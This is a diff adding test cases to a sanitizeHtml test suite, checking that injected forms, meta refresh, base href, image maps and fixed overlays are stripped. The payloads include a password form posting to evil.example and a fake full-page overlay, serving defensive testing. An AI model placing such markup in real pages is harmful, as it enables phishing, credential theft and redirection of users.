@@ -88,4 +88,43 @@ describe('sanitizeHtml', () => {
   it.each([undefined, null, 3, ''])('gives an empty text for %s', input => {
     expect(sanitizeHtml(input)).toBe('')
   })
+
+  // what is left of markup that would send the app's window elsewhere or draw over the app
+  it.each([
+    [
+      'form with an action',
+      '<form action="https://evil.example/form" method="post"><input name=pwd type=password><button>登录</button></form>',
+      '登录',
+    ],
+    ['form without an action', '<form><input name=q><button type=submit>搜索</button></form>', '搜索'],
+    ['loose controls', '<input value=x><select><option>一</option></select><textarea>t</textarea>', '一t'],
+    ['button with a form action', '<button formaction="https://evil.example">去</button>', '去'],
+    [
+      'image map',
+      '<img src="a.png" usemap="#m"><map name="m"><area href="https://evil.example" shape="rect"></map>',
+      '',
+    ],
+    ['fixed layer', '<div style="position:fixed;inset:0;z-index:2147483647">假页面</div>', '假页面'],
+    ['sticky layer', '<div style="position: sticky; top: 0">顶</div>', '顶'],
+    ['base address', '<base href="https://evil.example/"><a href="x">x</a>', 'x'],
+    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', ''],
+    ['link with a target', '<a href="https://example.com" target="_top">站</a>', '站'],
+  ])('%s', (_, payload, text) => {
+    const box = parse(sanitizeHtml(payload))
+    expect(box.querySelectorAll('form, input, button, select, option, textarea, map, area, base, meta')).toHaveLength(0)
+    for (const el of Array.from(box.querySelectorAll<HTMLElement>('*'))) {
+      expect(el.style.position, el.outerHTML).not.toMatch(/fixed|sticky/)
+      for (const name of ['usemap', 'action', 'formaction', 'target']) expect(el.hasAttribute(name)).toBe(false)
+    }
+    expect(box.textContent).toBe(text)
+  })
+
+  it("keeps the rest of a pinned layer's style", () => {
+    const box = parse(
+      sanitizeHtml('<div style="position:fixed;color:red">x</div><div style="position:relative">y</div>'),
+    )
+    const [a, b] = Array.from(box.querySelectorAll<HTMLElement>('div'))
+    expect([a.style.position, a.style.color]).toEqual(['', 'red'])
+    expect(b.style.position).toBe('relative')
+  })
 })
